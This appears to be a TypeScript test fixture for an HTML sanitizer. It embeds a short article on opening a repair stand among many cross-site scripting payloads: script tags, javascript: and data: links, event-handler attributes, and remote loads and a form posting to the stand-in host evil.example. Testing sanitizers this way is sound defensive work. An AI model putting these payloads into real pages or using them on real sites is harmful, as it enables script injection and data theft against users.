/**
 * An item body that tries everything a hostile content service could: code that runs,
 * requests to another host, navigation, and look-alike markup. Between the attacks stands
 * an ordinary article, which must come through with its styles.
 */
export const HOSTILE_BODY = [
  '<h2>Open a repair stand</h2>',
  '<script>alert("script")</script>',
  '<script src="https://evil.example/x.js"></script>',
  '<p>Start <strong>small</strong>, read <a id="good" href="https://example.org/repair-guide">the guide</a>',
  ' or <a id="bad" href="javascript:alert(\'link\')">this</a> and',
  ' <a id="data" href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">that</a>.</p>',
  '<img src="x" onerror="alert(\'img\')">',
  '<img src="http://evil.example/plain.png">',
  '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<object data="https://evil.example/object"></object>',
  '<embed src="https://evil.example/embed">',
  '<form action="https://evil.example/steal"><input autofocus onfocus="alert(\'focus\')"></form>',
  '<style>@import url(https://evil.example/sheet.css); body { background: url(https://evil.example/bg.png) }</style>',
  '<link rel="stylesheet" href="https://evil.example/linked.css">',
  '<p style="background-image: url(https://evil.example/inline.png)">Styled paragraph</p>',
  '<svg><image href="https://evil.example/svg.png"></image><script>alert("svg")</script></svg>',
  '<video poster="https://evil.example/poster.png" src="https://evil.example/v.mp4"></video>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<h3>Tools</h3>',
  '<ul><li id="first-item">Screwdrivers</li><li>Spare parts</li></ul>',
  '<ol><li>Rent a corner</li><li>Put up a sign</li></ol>',
  '<blockquote id="quote">Fix it once, keep the customer for life.</blockquote>',
  '<details open ontoggle="alert(\'toggle\')"><summary>More</summary>text</details>',
].join('\n');
